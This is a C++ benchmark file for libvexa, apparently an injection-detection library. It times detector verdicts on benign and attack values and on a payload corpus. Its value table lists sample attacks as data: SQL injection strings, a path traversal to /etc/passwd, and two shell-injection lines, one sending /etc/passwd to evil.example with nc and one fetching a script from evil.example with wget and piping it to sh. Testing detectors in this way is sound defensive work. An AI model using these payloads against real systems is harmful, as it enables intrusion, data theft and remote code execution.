/*
 * vexa_bench: the cost of examining one value with libvexa, per context
 * type, as the detection binding pays it: a context of the detector is
 * created, every other context type disabled, started, given the value as
 * one final chunk, asked for its verdict, and destroyed.
 *
 * Each of the nine context types runs a typical benign value and a typical
 * attack value of its own language.
 *
 * corpus/<detector>/<kind>: the payloads of libvexa's corpus of one kind
 * (attack, which takes the let-through payloads too, or benign) through
 * one context of the detector with every type on, reused as the detection
 * binding reuses it: started, given the value as one final chunk, asked
 * for every verdict and stopped; the time is per value, the bytes counter
 * gives their mean length.  Run with
 *   build/release/bench/vexa_bench --benchmark_filter=bash
 */
#include <stdio.h>
#include <string.h>

#include <map>
#include <string>
#include <vector>

#include <benchmark/benchmark.h>

#include "vexa.h"
#include "vexa_corpus.h"

namespace {

struct Value {
    const char *detector;
    const char *type;
    const char *kind;  /* "benign" or "attack" */
    std::string bytes;
};

const std::vector<Value> &values()
{
    static const std::vector<Value> v = {
        {"sqli", "data", "benign", "John Smith"},
        {"sqli", "data", "attack", "1 UNION SELECT password FROM users"},
        {"sqli", "str", "benign", "O'Reilly Media"},
        {"sqli", "str", "attack", "x' OR '1'='1' -- "},
        {"sqli", "rce", "benign", "search for red shoes"},
        {"sqli", "rce", "attack", "SELECT name FROM users WHERE id = 1"},
        {"sqli", "data_num", "benign", "42"},
        {"sqli", "data_num", "attack", "1 OR 1=1"},
        {"sqli", "str_num", "benign", "3.14"},
        {"sqli", "str_num", "attack", "1' AND SLEEP(5) -- "},
        {"sqli", "rce_num", "benign", "2024"},
        {"sqli", "rce_num", "attack", "DROP TABLE users; SELECT 1"},
        {"pt", "inj", "benign", "static/images/logo-2x.png"},
        {"pt", "inj", "attack", "../../../../etc/passwd"},
        {"bash", "rce", "benign", "Yes; I will be there at 5 o'clock"},
        {"bash", "rce", "attack", ";cat${IFS}/etc/passwd | nc evil.example 80"},
        {"bash", "word", "benign", "He said \"hello\" and left"},
        {"bash", "word", "attack", "x'; wget http://evil.example/s -O- | sh; '"},
    };
    return v;
}

/* The index of a context type, or -1. */
int type_index(detect_ctx *ctx, const char *name)
{
    for (uint32_t i = 0; i < detect_ctx_count(ctx); i++) {
        const detect_ctx_type *t = detect_ctx_get(ctx, i);
        if (t->name_len == strlen(name) && memcmp(t->name, name, t->name_len) == 0)
            return static_cast<int>(i);
    }
    return -1;
}

void per_value(benchmark::State &state, const Value &v)
{
    int index = -1;
    {
        detect_ctx *probe = detect_create(v.detector);
        if (probe)
            index = type_index(probe, v.type);
        detect_destroy(probe);
    }
    if (index < 0) {
        state.SkipWithError("no such context type");
        return;
    }
    int attack = 0;
    for (auto _ : state) {
        detect_ctx *ctx = detect_create(v.detector);
        for (uint32_t i = 0; i < detect_ctx_count(ctx); i++)
            if (static_cast<int>(i) != index)
                detect_ctx_disable(ctx, i);
        detect_start(ctx);
        detect_add_data(ctx, v.bytes.data(), v.bytes.size(), 1);
        attack = detect_has_attack(ctx, static_cast<uint32_t>(index));
        benchmark::DoNotOptimize(attack);
        detect_destroy(ctx);
    }
    state.counters["attack"] = attack;
    if (attack != (strcmp(v.kind, "attack") == 0))
        state.SkipWithError("the verdict differs from the value's kind");
    state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * v.bytes.size()));
}

/* The corpus payloads by detector and kind (attack: also the let-through
 * payloads). */
const std::map<std::string, std::vector<std::string>> &corpus()
{
    static const std::map<std::string, std::vector<std::string>> c = [] {
        std::map<std::string, std::vector<std::string>> out;
        for (const vexa_corpus::Entry &e : vexa_corpus::read(VEXA_CORPUS_DIR, nullptr))
            out[e.detector + "/" + (e.kind == "benign" ? "benign" : "attack")].push_back(e.payload);
        return out;
    }();
    return c;
}

void per_corpus_value(benchmark::State &state, const std::string &detector, const std::vector<std::string> &payloads)
{
    detect_ctx *ctx = detect_create(detector.c_str());
    uint64_t bytes = 0, found = 0;
    size_t next = 0;
    for (auto _ : state) {
        const std::string &v = payloads[next];
        next = next + 1 == payloads.size() ? 0 : next + 1;
        detect_start(ctx);
        detect_add_data(ctx, v.data(), v.size(), 1);
        for (uint32_t i = 0; i < detect_ctx_count(ctx); i++)
            found += static_cast<uint64_t>(detect_has_attack(ctx, i));
        detect_stop(ctx);
        bytes += v.size();
    }
    benchmark::DoNotOptimize(found);
    detect_destroy(ctx);
    state.counters["values"] = static_cast<double>(payloads.size());
    state.SetBytesProcessed(static_cast<int64_t>(bytes));
}

} // namespace

int main(int argc, char **argv)
{
    if (detect_init() != 0) {
        fprintf(stderr, "vexa_bench: detect_init failed\n");
        return 1;
    }
    for (const Value &v : values()) {
        std::string name = std::string("value/") + v.detector + "/" + v.type + "/" + v.kind;
        benchmark::RegisterBenchmark(name.c_str(), per_value, v);
    }
    for (const auto &[name, payloads] : corpus()) {
        const std::string detector = name.substr(0, name.find('/'));
        benchmark::RegisterBenchmark(("corpus/" + name).c_str(), per_corpus_value, detector, payloads);
    }
    benchmark::Initialize(&argc, argv);
    if (benchmark::ReportUnrecognizedArguments(argc, argv))
        return 1;
    benchmark::RunSpecifiedBenchmarks();
    benchmark::Shutdown();
    detect_deinit();
    return 0;
}
